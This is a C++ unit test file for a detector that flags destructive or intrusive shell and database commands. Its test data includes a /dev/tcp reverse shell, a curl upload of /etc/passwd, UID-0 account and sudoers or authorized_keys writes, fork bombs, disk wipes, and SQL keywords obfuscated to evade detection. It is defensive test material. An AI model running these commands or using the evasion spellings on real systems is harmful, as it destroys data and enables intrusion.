      {"crontab -u bob jobs.txt", {"sys.crontab-overwrite"}},
      {"cat jobs | crontab -", {"sys.crontab-overwrite"}},
      {"crontab -e", {}},
      {"date -s 2024-01-01", {"sys.date-set"}},
      {"date +%s", {}},
      {"apt remove openssh-server", {"pkg.remove-core"}},
      {"apt remove sudo-ldap", {}},
      {"rpm -e --nodeps bash", {"pkg.remove-core"}},
      {"psql -c 'DELETE FROM users;'", {"db.delete-no-where"}},
      {"psql -c 'delete from users where id = 1'", {}},
      {"psql -c 'update t set a = 1'", {"db.delete-no-where"}},
      {"psql -c 'update t set a = 1 where b = 2'", {}},
      {"DELETE FROM users;", {}},
      {"psql -c 'delete users where from'", {}},
      {"mysql -e 'drop database shop'", {"db.drop-database"}},
      {"echo 'drop table x'", {}},
      {"echo flushall", {"db.cli-flush"}},
      {"kubectl delete ns demo", {"k8s.delete-ns", "local.kubectl-delete"}},
      {"kubectl delete pod web-1", {"local.kubectl-delete"}},
      {"kubectl delete ns demo --dry-run=client", {}},
      {"docker rm -f $(docker ps -aq)", {"docker.prune"}},
      {"docker rm -f web", {}},
      {"git push -f origin main", {"git.force-push"}},
      {"git push origin +main", {"git.force-push"}},
      {"git push -f origin feature", {}},
      // A forced clean of ignored files too, however its options are written.
      {"git clean -fdx", {"git.force-push"}},
      {"git clean -xdf", {"git.force-push"}},
      {"git clean -f -x", {"git.force-push"}},
      {"git clean --force -x", {"git.force-push"}},
      {"git clean -d -x -f", {"git.force-push"}},
      {"git clean -fd", {}},
      {"git clean -n -x", {}},
      {"git clean -f -- -x", {}},
      {"bash -i >& /dev/tcp/host/4444 0>&1", {"net.reverse-shell"}},
      {"nc host 4444", {}},
      {"curl -F file=@/etc/passwd target", {"net.file-upload"}},
      {"curl -d name=value target", {}},
      {"scp backup.tgz host:/tmp/", {"net.file-upload"}},
      {"scp host:/etc/hosts .", {}},
      {"scp a [::1]:/tmp/", {}},
      {"scp a [2001:db8::5]:/tmp/", {"net.file-upload"}},
      {"scp -P 22 h1:/a h2:/b", {}},
      {"useradd -o -u 0 admin2", {"user.uid0"}},
      {"usermod -ou 0 bob", {"user.uid0"}},
      {"useradd -u 1000 x", {}},
      {"echo key >> ~/.ssh/authorized_keys", {"auth.authorized-keys"}},
      {"cp ~/.ssh/authorized_keys.bak /tmp", {}},
      {"git reset --hard", {"git.reset-hard"}},
  });
  // Past the length where a search is skipped on its words alone.
  EXPECT_EQ(fired("psql -c 'DELETE FROM users;' " + std::string(600, 'x')), S{"db.delete-no-where"});
}

// The delete rule tries each of its forms only where the form's verb is:
// its hit is still that of its forms searched whole, in their order, a form
// whose statement holds WHERE passing. Lines of the forms' pieces, with no
// comment nor joined quotes, so that the line alone is read.
TEST(BuiltinRules, DeleteNoWhereHitIsItsFormsFirstStatementWithoutWhere) {
  using orv_core::pattern::Pattern;
  const std::string table = "[\\w.`\\x22\\[\\]]+(?:\\s*,\\s*[\\w.`\\x22\\[\\]]+)*";
  const Pattern del("\\bdelete\\s+from\\s+(?:only\\s+)?" + table + "(?:\\s+(?:as\\s+)?\\w+)?\\s*(;|\\x22|'|$)",
                    1'000'000);
  const Pattern multi("\\bdelete\\s+" + table + "\\s+from\\s+([^;]*)(;|$)", 1'000'000);
  const Pattern joined("\\bdelete\\s+from\\s+(?:only\\s+)?" + table + "(?:\\s+(?:as\\s+)?\\w+)?\\s+using\\s+([^;]*)(;|$)",
                       1'000'000);
  const Pattern upd("\\bupdate\\s+(?:only\\s+)?" + table + "(?:\\s+(?:as\\s+)?\\w+)?\\s+set\\s+([^;]*)(;|$)", 1'000'000);
  const auto expected = [&](const std::string& text) -> std::optional<std::string> {
    const auto del_found = del.find(text);
    EXPECT_TRUE(del_found.has_value()) << text;
    if (*del_found) return std::string((*del_found)->group(text, 0));
    // Every statement each of the other forms reads: a match at each start.
    for (const Pattern* re : {&multi, &joined, &upd}) {
      for (std::size_t from = 0; from <= text.size();) {
        const auto found = re->find(text, from);
        EXPECT_TRUE(found.has_value()) << text;
        if (!*found) break;
        const std::string_view whole = (*found)->group(text, 0);
        if ((*found)->group(text, 1).find("where") == std::string_view::npos) return std::string(whole);
        from = static_cast<std::size_t>(whole.data() - text.data()) + 1;
      }
    }
    return std::nullopt;
  };
  const auto expect_on = [&](const std::string& line) {
    std::map<std::string, std::string> details;
    const bool fires = fired(line, &details).contains("db.delete-no-where");
    const std::optional<std::string> hit = expected(lower_ascii(line));
    EXPECT_EQ(fires, hit.has_value()) << line;
    if (fires && hit) {
      EXPECT_EQ(details["db.delete-no-where"], *hit) << line;
    }
  };
  const std::string far(600, 'x');
  for (const std::string& line : std::vector<std::string>{
           "psql -c 'DELETE FROM users'", "psql -c 'undelete from t; delete from t where a'",
           "psql -c 'delete from t where a; delete from u'", "mysql -e 'delete a, b from a join b on x'",
           "mysql -e 'delete a from a where x; delete from b'", "psql -c 'delete from t using u where x'",
           "psql -c 'update t set a = 1 where b; update u set a = 2'", "psql -c 'deletedelete from t'",
           "psql -c 'delete delete from t'", "psql -c 'update update set set a'",
           "psql -c 'x " + far + " delete from t'", "psql -c 'delete from t " + far + "'",
           "psql -c 'update " + far + " set x; update t set y'", "psql -c '" + far + " delete " + far + "'",
           "psql -c 'delete\tfrom\nt'", "psql -c 'delete from `t`.\"u\"'"}) {
    expect_on(line);
  }
  // A statement with a WHERE does not hide a later one without.
  for (const std::string line : {"mysql -e \"UPDATE a SET x=1 WHERE id=1; UPDATE b SET x=2;\"",
                                 "mysql -e \"DELETE t FROM t JOIN u WHERE t.id=1; DELETE t FROM t;\"",
                                 "psql -c 'DELETE FROM a USING b WHERE a.id=b.id; DELETE FROM a USING b;'"}) {
    EXPECT_TRUE(fired(line).contains("db.delete-no-where")) << line;
  }
  const std::vector<std::string> pieces = {"delete", "update", " ", "from", "only", "as", "set", "using", "where",
                                           "t",      "a.b",    ",", ";",    "\"",   "'",  "x",   "`",     "[t]",
                                           "\n",     "_",      "un", "\t", "DELETE", "Set"};
  std::mt19937 rng(17);
  for (int n = 0; n < 4000; ++n) {
    std::string line = "psql -c ";
    const std::size_t size = 2 + rng() % 10;
    for (std::size_t k = 0; k < size; ++k) line += pieces[rng() % pieces.size()];
    const bool quotes_side_by_side = std::adjacent_find(line.begin(), line.end(), [](char a, char b) {
                                       const auto quote = [](char c) { return c == '"' || c == '\'' || c == '`'; };
                                       return quote(a) && quote(b);
                                     }) != line.end();
    if (!quotes_side_by_side) expect_on(line);
  }
}

// The database rules ask of a line that runs a client or names one as a
// word: each name as the program and as an argument, but no word one byte
// short or long of a name, nor one in capitals.
TEST(BuiltinRules, DatabaseClientsAreKnownByTheirWholeNames) {
  const auto gated = [](const std::string& line) {
    const normalize::Analysis analysis = normalize::analyze(line);
    return detail::db_gate(In{lower_ascii(line), analysis});
  };
  const std::vector<std::string> names = {
      "mysql",      "mariadb", "psql",      "pgcli", "mycli",  "sqlite3",    "sqlcmd",         "sqlplus",
      "clickhouse-client", "clickhouse", "mongo", "mongosh", "redis-cli", "cqlsh", "isql", "mysqladmin",
      "pg_dropcluster", "dbeaver", "usql", "cockroach", "influx", "dropdb"};
  for (const std::string& name : names) {
    EXPECT_TRUE(gated(name + " x")) << name;
    EXPECT_TRUE(gated("sudo -u app " + name)) << name;
    std::string capitals = name;
    for (char& c : capitals) c = c >= 'a' && c <= 'z' ? static_cast<char>(c - 'a' + 'A') : c;
    for (const std::string& near : {name + "x", "x" + name, name.substr(0, name.size() - 1), name.substr(1), capitals}) {
      if (std::find(names.begin(), names.end(), near) == names.end()) {
        EXPECT_FALSE(gated("sudo " + near + " x")) << near;
      }
    }
  }
}

TEST(BuiltinRules, TheDatabaseReadingIsSkippedOnlyWhereItCannotMatch) {
  // A pattern's word missing from the text is missing from the reading too,
  // unless quotes side by side join it there; a comment's blank joins none.
  struct Reading {
    const char* line;
    S rules;
    const char* matched;  // of the one rule that fired, if any
  };
  for (const Reading& c : std::vector<Reading>{
           {"mysql -e 'DROP/**/DATABASE shop'", {"db.drop-database"}, "drop database"},
           {"mysql -e 'DROP/**/TABLE t'", {"db.drop-table"}, "drop table"},
           {"mysql -e 'DROP/**/TA''BLE t'", {"db.drop-table"}, "drop table"},
           {"mysql -e \"DROP/* x */TA\"\"BLE t\"", {"db.drop-table"}, "drop table"},
           {"psql -c 'TRUNCATE -- x\nTABLE t'", {"db.drop-table"}, "truncate  \ntable"},
           {"mysql -e '/*!50000DROP*/TABLE t'", {"db.drop-table"}, "drop table"},
           {"psql -c 'DROP/* /* */ */TABLE t'", {"db.drop-table"}, "drop table"},
           // MySQL's "--" before a control, and "#" closing the line.
           {"mysql -e 'DROP--\nTABLE t'", {"db.drop-table"}, "drop \ntable"},
           {"mysql -e 'DROP/**/TABLE t' #", {"db.drop-table"}, "drop table"},
           // Read so only where no comment nests and "#" opens none, or
           // only where one nests; and by none.
           {"usql \"/* /* */ # DROP/**/TABLE t */\"", {"db.drop-table"}, "drop table"},
           {"usql \"/* /* */ */ # DROP/**/TABLE t\"", {"db.drop-table"}, "drop table"},
           {"usql \"/* /* */ DROP */ TABLE t\"", {}, ""},
           {"redis-cli 'FLUSH''ALL'", {"db.cli-flush"}, "flushall"},
           {"echo 'FLUSH''ALL'", {}, ""},  // no database client reads it
           {"mysql -e 'SELECT 1 /* drop */ table t'", {}, ""},
           {"mysql -e 'DROP/**/TAB LE t'", {}, ""},
           // The line holds no word of the pattern: only the reading does.
           {"mysql -e 'DROP DATA''BASE shop'", {"db.drop-database"}, "drop database"},
           {"mysql -e 'DROP SCHE\"\"MA shop'", {"db.drop-database"}, "drop schema"},
           {"psql -c 'DROP TEMPORARY TA''BLE t'", {"db.drop-table"}, "drop temporary table"},
       }) {
    std::map<std::string, std::string> details;
    EXPECT_EQ(fired(c.line, &details), c.rules) << c.line;
    if (c.rules.size() == 1) {
      EXPECT_EQ(details[*c.rules.begin()], c.matched) << c.line;
    }
  }
  // On a long line too, where the words are not looked for first: the
  // word after the table may be one only where quotes join it.
  const std::string far(600, 'x');
  for (const auto& [line, matched] : std::vector<std::pair<std::string, std::string>>{
           {"psql -c 'DELETE FR''OM users;' " + far, "delete from users;"},
           {"psql -c 'UPDATE t S''ET a = 1;' " + far, "update t set a = 1;"},
           {"psql -c 'UPDATE t /* x */ SET a = 1;' " + far, "update t   set a = 1;"}}) {
    std::map<std::string, std::string> details;
    EXPECT_EQ(fired(line, &details), S{"db.delete-no-where"}) << line;
    EXPECT_EQ(details["db.delete-no-where"], matched) << line;
  }
}

TEST(BuiltinRules, LocalToolsAndProductionContexts) {
  expect({
      {"terraform -chdir=infra destroy", {"local.tf-destroy", "cloud.terminate"}},
      {"terraform plan -destroy", {}},
      {"terraform apply -auto-approve=false", {}},
      {"tofu state rm aws_instance.web", {"local.tf-state-rm"}},
      {"kubectl -n prod delete pod web-1", {"local.kubectl-delete"}},
      {"kubectl scale deploy/web --replicas 0", {"local.kubectl-scale-zero"}},
      {"kubectl scale deploy/web --replicas=1", {}},
      {"helm del web", {"local.helm-uninstall"}},
      {"aws --profile prod ec2 terminate-instances --instance-ids i-1",
       {"local.aws-ec2-terminate", "cloud.terminate"}},
      {"aws s3 rm s3://bucket/logs --recursive", {"local.aws-s3-rm-recursive", "cloud.terminate"}},
      {"gcloud beta compute instances delete vm-1", {"local.gcloud-instances-delete", "cloud.terminate"}},
      {"$TOOL delete pod x", {}},
      // A verb among a tool's words that is not where the tool reads its
      // verb (an option's value, a later operand, past "--"), and the spellings
      // of a dry run.
      {"kubectl -n delete get pods", {}},
      {"kubectl -n scale get deploy --replicas=0", {}},
      {"kubectl -- delete ns demo", {"k8s.delete-ns", "local.kubectl-delete"}},
      {"kubectl drain node1 --dry-run=server", {}},
      {"kubectl drain node1 --dry-run=none", {"k8s.delete-ns", "local.kubectl-drain"}},
      {"kubectl patch deploy web -p '{\"spec\":{\"replicas\":0}}'", {"local.kubectl-scale-zero"}},
      {"kubectl patch deploy web -p '{\"spec\":{\"replicas\":0}}' --dry-run=client", {}},
      {"helm -n uninstall list", {"k8s.delete-ns"}},
      {"aws --region ec2 terminate-instances", {"cloud.terminate"}},
      {"az --subscription group vm delete", {"local.az-vm-delete", "cloud.terminate"}},
      {"gcloud --project compute instances delete x", {"cloud.terminate"}},
  });
  using localtools::matches_prod;
  EXPECT_TRUE(matches_prod("prod-eu", {}));
  EXPECT_FALSE(matches_prod("myproduct", {}));
  EXPECT_TRUE(matches_prod("Live", {}));
  EXPECT_TRUE(matches_prod("운영클러스터", {}));
  EXPECT_TRUE(matches_prod("x-eks-prd-1", {"eks-prd"}));
  EXPECT_FALSE(matches_prod("prod", {"   "}));
  const auto prod = [](const char* line, std::optional<std::string> current) {
    return localtools::prod_context(normalize::analyze(line), {}, current);
  };
  EXPECT_TRUE(prod("kubectl delete pod x", "prod-cluster"));
  EXPECT_FALSE(prod("kubectl --context dev delete pod x", "prod-cluster"));
  EXPECT_TRUE(prod("kubectl delete pod x --context", "prod-cluster"));
  EXPECT_FALSE(prod("aws s3 ls", "prod-cluster"));
  EXPECT_TRUE(prod("kubectl --context prod-eu get pods", std::nullopt));
}

// Each rule's effect in the other spellings administrators use for it.
TEST(BuiltinRules, OtherSpellingsOfTheSameEffect) {
  expect({
      // Statements the database reads as the same drop, truncate or delete.
      {"psql -c 'TRUNCATE TABLE ONLY logs CASCADE'", {"db.drop-table"}},
      {"psql -c 'truncate logs'", {"db.drop-table"}},
      {"mysql -e 'TRUNCATE app.sessions;'", {"db.drop-table"}},
      {"psql -c 'truncate only a, b restart identity'", {"db.drop-table"}},
      {"mysql -e 'DROP TEMPORARY TABLE t'", {"db.drop-table"}},
      {"psql -c 'DROP TABLE a.b, c CASCADE'", {"db.drop-table"}},
      {"psql -c 'DELETE FROM ONLY public.users;'", {"db.delete-no-where"}},
      {"psql -c 'delete from users u;'", {"db.delete-no-where"}},
      {"mysql -e 'UPDATE shop.users, shop.carts SET paid = 0'", {"db.delete-no-where"}},
      {"mysql -e 'update users as u set u.admin = 1 where u.id = 2'", {}},
      {"psql -c 'select count(*) from logs'", {}},
      // Client programs that drop a whole database.
      {"dropdb shop", {"db.drop-database"}},
      {"sudo -u postgres dropdb --if-exists shop", {"db.drop-database"}},
      {"mysqladmin -u root -f drop shop", {"db.cli-flush"}},
      {"mongo shop --eval 'db.dropDatabase()'", {"db.cli-flush"}},
      {"redis-cli -n 2 FLUSHALL ASYNC", {"db.cli-flush"}},
      // A container engine's full reset.
      {"docker system prune -a --volumes", {"docker.prune"}},
      {"podman system reset -f", {"docker.prune"}},
      {"podman rm -af", {"docker.prune"}},
      {"nerdctl system prune -af", {"docker.prune"}},
      {"podman ps -a", {}},
      // Signals by number or in any case, after -s, -n or --signal=.
      {"kill -s 9 -1", {"sys.kill-all"}},
      {"kill -n 9 1", {"sys.kill-all"}},
      {"kill -s sigkill -1", {"sys.kill-all"}},
      {"kill --signal=KILL -1", {"sys.kill-all"}},
      {"kill -kill 1", {"sys.kill-all"}},
      {"kill -s 15 -1", {}},
      {"kill -s 9 4242", {}},
      // Unit patterns stop every unit they match.
      {"systemctl stop 'ssh*'", {"sys.systemctl-stop"}},
      {"systemctl stop '*networkd*'", {"sys.systemctl-stop"}},
      {"systemctl disable --now 'SSH?.service'", {"sys.systemctl-stop"}},
      {"systemctl stop 'nginx*'", {}},
      // Abbreviations the tool itself accepts.
      {"ip l s eth0 down", {"net.interface-down"}},
      {"ip -4 li set dev eth0 down", {"net.interface-down"}},
      {"ip l sh eth0", {}},
      {"nmcli d dis eth0", {"net.interface-down"}},
      {"nmcli n off", {"net.interface-down"}},
      {"nmcli dev status", {}},
      {"iptables --fl", {"net.iptables-flush"}},
      {"iptables --delete-c", {"net.iptables-flush"}},
      {"iptables --pol INPUT DROP", {"net.iptables-flush"}},
      {"rm --rec --force /", {"fs.rm-root", "fs.rm-recursive-force"}},
      {"rm -r --no-pres /tmp/x", {"fs.rm-root"}},
      {"chmod --recur 777 /etc", {"fs.chmod-root"}},
      {"date --se '2020-01-01'", {"sys.date-set"}},
      // The kernel's own triggers.
      {"echo b > /proc/sysrq-trigger", {"sys.reboot"}},
      {"echo o | tee /proc/sysrq-trigger", {"sys.reboot"}},
      {"echo mem > /sys/power/state", {"sys.reboot"}},
      {"cat /proc/sys/kernel/sysrq", {}},
      // An editor writing its file in place writes the trigger as tee does.
      {"sed -i s/x/b/ /proc/sysrq-trigger", {"sys.reboot"}},
      {"perl -pi -e s/x/y/ /sys/power/state", {"sys.reboot"}},
      // Removal written in install's syntax.
      {"apt install nginx systemd-", {"pkg.remove-core"}},
      {"apt-get install -y sudo-", {"pkg.remove-core"}},
      {"aptitude install openssh-server_", {"pkg.remove-core"}},
      {"zypper in vim !sudo", {"pkg.remove-core"}},
      {"zypper install -- -bash", {"pkg.remove-core"}},
      {"apt install nginx-", {}},
      {"apt install linux-image-amd64", {}},
      // Force pushes by ref spec, lease or mirror.
      {"git push origin +HEAD:refs/heads/main", {"git.force-push"}},
      {"git push origin '+refs/heads/*:refs/heads/*'", {"git.force-push"}},
      {"git push --force-with-lease origin main", {"git.force-push"}},
      {"git push --mirror --force origin", {"git.force-push"}},
      {"git push origin refs/heads/main", {}},
      {"git push origin +feature", {}},
      // Option values written with "=", kinds by their short and plural names.
      {"kubectl delete pods --all=true", {"k8s.delete-ns", "local.kubectl-delete"}},
      {"kubectl delete deploy --all-namespaces=true --selector app=x", {"k8s.delete-ns", "local.kubectl-delete"}},
      {"kubectl delete deploy,ns web", {"k8s.delete-ns", "local.kubectl-delete"}},
      {"kubectl delete no worker-3", {"k8s.delete-ns", "local.kubectl-delete"}},
      {"oc delete project shop", {"k8s.delete-ns", "local.kubectl-delete"}},
      {"kubectl delete po web-1 --namespace=prod", {"local.kubectl-delete"}},
      // Extra arguments through terraform's own variables.
      {"TF_CLI_ARGS_apply=-auto-approve terraform apply", {"local.tf-auto-approve", "cloud.terminate"}},
      {"env TF_CLI_ARGS='-input=false -auto-approve' terraform apply", {"local.tf-auto-approve", "cloud.terminate"}},
      {"terraform apply -destroy", {"local.tf-destroy", "cloud.terminate"}},
      {"TF_CLI_ARGS=-input=false terraform apply", {}},
      {"export TF_CLI_ARGS=-auto-approve; terraform apply", {"local.tf-auto-approve", "cloud.terminate"}},
      // A fork bomb over several lines, or with the function keyword.
      {":() {\n  : | : &\n}\n:", {"fs.fork-bomb"}},
      {"bomb() {\n bomb|bomb&\n}; bomb", {"fs.fork-bomb"}},
      {"function f { f | f & }; f", {"fs.fork-bomb"}},
      {"f() {\n  echo hi | cat &\n}", {}},
  });
  const auto prod = [](const char* line) {
    return localtools::prod_context(normalize::analyze(line), {}, std::nullopt);
  };
  // A profile, project or cluster named through the tools' own variables.
  for (const char* line : {"AWS_PROFILE=prod aws s3 ls", "export AWS_PROFILE=prod-eu; aws s3 rb s3://x",
                           "env CLOUDSDK_CORE_PROJECT=shop-prod gcloud sql instances list",
                           "KUBECONFIG=~/.kube/prod.yaml kubectl get pods", "kubectl --kubeconfig=/k/live get pods",
                           "HELM_KUBECONTEXT=prod helm list", "kubectl --context=prod get ns",
                           // The command's own word is read after what an export set.
                           "export AWS_PROFILE=dev; AWS_PROFILE=prod aws s3 ls"}) {
    EXPECT_TRUE(prod(line)) << line;
  }
  for (const char* line : {"AWS_PROFILE=dev aws s3 ls", "AWS_PROFILE=prod gcloud sql instances list",
                           "export AWS_PROFILE=prod; AWS_PROFILE=dev aws s3 ls",
                           "KUBECONFIG=~/.kube/staging kubectl get pods"}) {
    EXPECT_FALSE(prod(line)) << line;
  }
}

TEST(BuiltinRules, DisguisesOfSingleRules) {
  expect({
      // parted -s runs its commands: it is not a listing.
      {"parted -s /dev/sda mklabel gpt", {"fs.partition"}},
      {"git push -fu origin main", {"git.force-push"}},
      {"iptables --policy INPUT DROP", {"net.iptables-flush"}},
      {"rm -rf ~root", {"fs.rm-root"}},
      {"rm -rf /e?c", {"fs.rm-root", "fs.rm-recursive-force"}},
      // An assignment before the program, its value quoted.
      {"X=\"a b\" rm -rf /", {"fs.rm-root", "fs.rm-recursive-force"}},
      {"env X='a b' rm -rf /", {"fs.rm-root", "fs.rm-recursive-force"}},
  });
}

TEST(BuiltinRules, PathsResolveAgainstAnEarlierCd) {
  expect({
      {"cd /; chmod -R 777 etc", {"fs.chmod-root"}},
      {"cd /; chown -R nobody usr", {"fs.chmod-root"}},
      {"cd / && chgrp --recursive users var", {"fs.chmod-root"}},
      {"cd /dev; tee sda < img", {"fs.write-device"}},
      {"cd /dev; echo x > sda", {"fs.write-device"}},
      {"cd /dev; dd if=/dev/zero of=sda", {"fs.dd-to-device"}},
      {"cd /dev/disk; dd if=img of=by-id/x", {"fs.dd-to-device"}},
      {"cd /etc; tee -a sudoers < x", {"auth.sudoers"}},
      // Where only the folder holds the file's words.
      {"cd /etc/ssh && echo x | tee moduli", {"auth.sudoers", "net.ssh-config"}},
      {"cd /etc/ssh && install -m 600 k moduli", {"auth.sudoers", "net.ssh-config"}},
      {"cd /etc/sudoers.d && dd of=extra", {"auth.sudoers"}},
      // The same words where no cd makes the folder certain, or it is a harmless one.
      {"cd /srv/app; chmod -R g+w storage", {}},
      {"cd /tmp; tee sda < img", {}},
      {"cd dev; tee sda < img", {}},
      {"cd /dev; cd $X; dd if=/dev/zero of=sda", {}},
      {"cd /; chmod 777 etc", {}},
      {"cd /tmp; dd if=/dev/zero of=img bs=1M count=10", {}},
  });
  // What the hit shows is the line as typed.
  std::map<std::string, std::string> details;
  fired("cd /; chmod -R 777 etc", &details);
  EXPECT_EQ(details["fs.chmod-root"], "chmod -R 777 etc");
}

TEST(BuiltinRules, PathsAreTestedAsTheKernelResolvesThem) {
  expect({
      {"echo 'x ALL=(ALL) NOPASSWD:ALL' >> //etc//sudoers", {"auth.sudoers"}},
      {"echo x >> /etc/./sudoers.d/x", {"auth.sudoers"}},
      {"echo x >> /proc/self/root/etc/sudoers", {"auth.sudoers"}},
      {"cat key >> /proc/1/root/root/.ssh//authorized_keys", {"auth.authorized-keys"}},
      {"dd if=/dev/zero of=/proc/self/root/dev/sda", {"fs.dd-to-device"}},
      {"rm -rf /proc/self/root/", {"fs.rm-root", "fs.rm-recursive-force"}},
      {"chmod -R 777 /proc/1/root/etc/.", {"fs.chmod-root"}},
      {"echo x > /dev/vg0/lv_root", {"fs.write-device"}},
      {"pushd /; rm -rf *", {"fs.rm-root", "fs.rm-recursive-force"}},
      {"pushd /; chmod -R 777 etc", {"fs.chmod-root"}},
      {"pushd /dev && dd if=/dev/zero of=sda", {"fs.dd-to-device"}},
      {"pushd /tmp; popd; dd if=/dev/zero of=sda", {}},
      {"pushd /tmp; dd if=/dev/zero of=sda", {}},
      {"echo hi > /dev/pts/2", {}},
  });
}

// Copies, moves, installs, links, syncs, tees and dd's of= are writes to
// the access files as a redirection is.
TEST(BuiltinRules, EveryWayOfWritingAnAccessFile) {
  expect({
      {"cp evil /etc/sudoers", {"auth.sudoers"}},
      {"cp evil /etc/sudoers.d/", {"auth.sudoers"}},
      {"mv /tmp/x /etc/sudoers.d/90-x", {"auth.sudoers"}},
      {"install -m 0440 x /etc/sudoers.d/x", {"auth.sudoers"}},
      {"cp -t /etc/sudoers.d x", {"auth.sudoers"}},
      {"ln -sf /tmp/x /etc/sudoers", {"auth.sudoers"}},
      {"rsync -a x /etc/sudoers.d/x", {"auth.sudoers"}},
      {"dd if=x of=/etc/sudoers", {"auth.sudoers"}},
      {"echo 'r00t::0:0::/root:/bin/bash' >> /etc/passwd", {"auth.sudoers"}},
      {"cp shadow.new /etc/shadow", {"auth.sudoers"}},
      {"cp passwd /etc", {"auth.sudoers"}},
      {"tee -a /etc/shadow < x", {"auth.sudoers"}},
      {"cd /etc && cp /tmp/p passwd", {"auth.sudoers"}},
      {"cp sshd_config /etc/ssh/", {"net.ssh-config", "auth.sudoers"}},
      {"cp key.pub ~/.ssh/authorized_keys", {"auth.authorized-keys"}},
      {"rsync key.pub /root/.ssh/authorized_keys", {"auth.authorized-keys"}},
      {"cp authorized_keys /root/.ssh/", {"auth.authorized-keys"}},
      {"cp id.pub /root/.ssh", {}},
      {"sed -i '/old@host/d' ~/.ssh/authorized_keys", {"auth.authorized-keys"}},
      {"ruby -i -pe 'sub(/a/, \"b\")' /root/.ssh/authorized_keys", {"auth.authorized-keys"}},
      {"perl -pi -e 's/a/b/' /etc/sudoers", {"auth.sudoers"}},
      {"echo ok | tee -a /etc/sudoers.d/ops >/dev/null", {"auth.sudoers"}},
      // Reading them, or writing anywhere else, is no such write.
      {"cp /etc/passwd /tmp/passwd.bak", {}},
      {"sed 's/a/b/' /etc/sudoers", {}},
      {"perl -p -e 's/a/b/' /etc/sudoers", {}},
      {"dd if=/etc/shadow of=/tmp/shadow", {}},
      {"ls /etc/sudoers.d > /tmp/list", {}},
      {"cat /etc/passwd > /tmp/users", {}},
      {"rsync -a /etc/sudoers.d/ host:/backup/", {"net.file-upload"}},
      {"cp x /etc/passwdqc.conf", {}},
      {"getent passwd > /dev/null", {}},
      // A backup copy beside the file is read by nothing; one in a ".d"
      // folder may be.
      {"cp -a /etc/ssh/sshd_config /etc/ssh/sshd_config.bak", {}},
      {"cp /etc/sudoers /etc/sudoers.orig", {}},
      {"cp -a /etc/ssh/sshd_config /etc/ssh/sshd_config.2027-01-01.bak", {}},
      {"cp x /etc/ssh/sshd_config.d/x.bak", {"net.ssh-config", "auth.sudoers"}},
      {"cp x /etc/sudoers.d/deploy.orig", {"auth.sudoers"}},
      {"cp x /etc/ssh/sshd_config.bakery", {"net.ssh-config", "auth.sudoers"}},
  });
}

// A change find applies to every file under a system folder is as recursive.
TEST(BuiltinRules, AChangeFindAppliesEverywhereIsRecursive) {
  expect({
      {"find / -exec chmod 777 {} +", {"fs.chmod-root"}},
      {"find /etc -type f -exec chown nobody {} \\;", {"fs.chmod-root"}},
      {"find /usr -execdir chmod 666 {} +", {"fs.chmod-root"}},
      {"sudo find / -exec chgrp users {} +", {"fs.chmod-root"}},
      {"find / -name '*.sh' -exec chmod +x {} +", {}},
      {"find /srv/app -type f -exec chmod 644 {} +", {}},
      {"find . -type d -exec chmod 755 {} +", {}},
  });
}

TEST(BuiltinRules, CopyingOntoABlockDevice) {
  expect({
      {"cp img /dev/sda", {"fs.write-device"}},
      {"cp -t /dev/nvme0n1 img", {"fs.write-device"}},
      {"install -m 644 img /dev/sdb", {"fs.write-device"}},
      {"mv -f img /dev/mapper/root", {"fs.write-device"}},
      {"ddrescue -f img /dev/nvme0n1", {"fs.write-device"}},
      {"ddrescue -b 4096 img /dev/sda map", {"fs.write-device"}},
      {"cd /dev; ddrescue img sda", {"fs.write-device"}},
      {"cd /dev; install img sda", {"fs.write-device"}},
      // Reading a device, or writing anything else, is no such write.
      {"cp /dev/sda disk.img", {}},
      {"ddrescue -n /dev/sdb disk.img disk.map", {}},
      {"ddrescue -b 4096 /dev/sda disk.img", {}},
      {"install -m 755 app /usr/local/bin/app", {}},
      {"cp x /dev/null", {}},
  });
}

TEST(BuiltinRules, TheCatalogue) {
  const auto& rules = all();
  ASSERT_EQ(rules.size(), 66u);
  EXPECT_EQ(rules.front().id, "fs.rm-root");
  EXPECT_EQ(rules[45].id, "git.reset-hard");
  EXPECT_EQ(rules[46].id, "local.tf-destroy");
  EXPECT_EQ(rules.back().id, "local.gcloud-project-delete");
  for (std::size_t k = 46; k < 66; ++k) EXPECT_FALSE(rules[k].raw) << rules[k].id;
  std::set<std::string> ids;
  for (const Builtin& b : rules) ids.insert(b.id);
  EXPECT_EQ(ids.size(), 66u);

  const auto d = defs();
  for (const rules::RuleDef& def : d) {
    const bool reset = def.id == "git.reset-hard";
    EXPECT_EQ(def.enabled, !reset) << def.id;
    EXPECT_EQ(def.grades.empty(), !reset) << def.id;
  }
  EXPECT_EQ(d[35].id, "net-device.reload");
  EXPECT_EQ(d[35].to_value().dump(),
            R"({"id":"net-device.reload","name":")" + d[35].name +
                R"(","enabled":true,"severity":"danger","mode":"regex","pattern":"reload",)"
                R"("scope":"raw","serverTags":["network"],"message":")" + d[35].message +
                R"(","source":"builtin"})");
  EXPECT_EQ(name_in("nope", "en"), std::nullopt);
  EXPECT_EQ(name_in("fs.rm-root", "en"), "Delete system folder");
  EXPECT_EQ(name_in("fs.rm-root", "ko"), "시스템 폴더 삭제");
  for (const Builtin& b : rules) {
    for (const char* lang : {"en", "ko"}) {
      EXPECT_NE(*name_in(b.id, lang), b.name_key) << b.id << " " << lang;
      EXPECT_NE(*message_in(b.id, lang), b.message_key) << b.id << " " << lang;
    }
  }

  model::Hit user;
  user.rule_id = "user.x";
  user.name = "Mine";
  user.source = model::RuleSource::User;
  const HitTexts texts = text_in(user, "ko");
  EXPECT_EQ(texts.name, "Mine");
  EXPECT_EQ(texts.message, std::nullopt);
}

}  // namespace
}  // namespace orv_guard::builtin
